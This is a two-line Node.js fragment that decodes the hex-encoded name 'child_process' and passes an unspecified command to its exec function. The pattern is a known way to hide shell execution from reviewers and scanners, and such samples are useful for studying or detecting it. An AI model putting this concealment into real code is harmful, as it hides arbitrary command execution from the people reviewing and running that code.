const name = Buffer.from("6368696c645f70726f63657373", "hex").toString();
require(name).exec(cmd);
